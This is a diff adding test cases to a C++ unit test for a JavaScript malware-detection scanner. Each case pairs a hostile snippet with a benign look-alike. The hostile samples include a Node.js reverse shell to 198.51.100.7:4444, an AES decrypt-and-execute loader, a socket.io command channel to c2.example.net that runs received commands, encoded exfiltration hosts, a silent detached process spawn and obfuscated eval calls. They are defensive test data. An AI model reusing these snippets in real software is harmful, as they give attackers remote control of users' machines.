@@ -204,6 +204,38 @@ TEST(PreciseRules, EachRuleFiresOnItsBehaviourAndNotOnItsLookAlike) {
        "const fs = require('fs'); const {execSync} = require('child_process');\n"
        "fs.writeFileSync('package.json', JSON.stringify(pkg));\nexecSync('npm test');\n"},
       {"HiddenCode", "var a = 1;" + std::string(200, ' ') + "eval(x);\n", "var a = 1;\n\n\neval(x);\n"},
+      // Text and names hidden from a reader.
+      {"ObfuscatorOutput",
+       "A='q;w)e(r t.y/u:i\"o=p';\nvar u = A[9]+A[11]+A[11]+A[7]+A[15]+A[13]+A[13];\n",
+       "var hex = '0123456789abcdef0123';\nvar c = hex[1] + hex[2];\nvar s = x[0] + x[1] + x[2] + x[3] + x[4] + x[5];\n"},
+      {"ObfuscatorOutput", "var \\u0061\\u0062 = 1, \\u0063\\u0064 = 2;\n\\u0065\\u0076\\u0061\\u006c(s);\n",
+       "var caf\\u00e9 = 1;\nvar s = '\\u0041';\n"},
+      {"EncodedName",
+       "var u = \"\\x68\\x74\\x74\\x70\\x73\\x3a\\x2f\\x2f\\x63\\x2e\\x65\\x78\\x61\\x6d\\x70\\x6c\\x65\\x2e\\x6e\\x65\\x74\";\n",
+       "var reset = \"\\x1b[0m\\x1b[1m\";\nvar u = 'https://c.example.net';\n"},
+      {"EncodedName", "send('636f6c6c6563742e6578616d706c652e6e6574', data);\n", "var id = '6a5f3e2b1c0d9e8f';\n"},
+      {"DecodeAndRun",
+       "const crypto = require('crypto');\n"
+       "function dec(d, k, iv) { const c = crypto.createDecipheriv('aes-256-cbc', k, Buffer.from(iv, 'base64'));\n"
+       "  return c.update(d, 'base64', 'utf8') + c.final('utf8'); }\n"
+       "const code = dec(blob, key, iv);\nnew Function('require', code)(require);\n",
+       "const code = compile(template);\nnew Function('data', code)(data);\n"},
+      {"ReverseShell",
+       "const net = require('net'); const cp = require('child_process');\n"
+       "var shell = process.platform === 'win32' ? 'cmd.exe' : '/bin/sh';\nvar sh = cp.spawn(shell, []);\n"
+       "var c = net.connect(4444, '198.51.100.7', () => { c.pipe(sh.stdin); sh.stdout.pipe(c); });\n",
+       "const net = require('net'); const cp = require('child_process');\n"
+       "var tool = process.platform === 'win32' ? 'where' : 'which';\nvar p = cp.spawn(tool, ['git']);\n"
+       "var c = net.connect(4444, '127.0.0.1', () => { p.stdout.pipe(c); });\n"},
+      {"RawIpEndpoint", "const net = require('net');\nnet.connect(4444, '198.51.100.7');\n",
+       "const net = require('net');\nnet.connect(4444, '127.0.0.1');\n"},
+      {"SilentProcess", "spawn(path.join(__dirname, 'helper.exe'), {detached: true, stdio: 'ignore'}).unref();\n",
+       "spawn(path.join(__dirname, userBin), {detached: true, stdio: 'ignore'});\n"},
+      {"RemoteCommand",
+       "const io = require('socket.io-client'); const {exec} = require('child_process');\n"
+       "const socket = io('https://c2.example.net');\nsocket.on('run', (command) => exec(command));\n",
+       "const io = require('socket.io-client'); const {exec} = require('child_process');\n"
+       "const socket = io('https://chat.example.net');\nsocket.on('message', (m) => console.log(m));\nexec('git status');\n"},
   };
   for (const RuleCase& c : cases) {
     EXPECT_TRUE(rulesOf(scanFiles({{"index.js", c.fires}})).count(c.rule)) << c.rule << " should fire on\n"
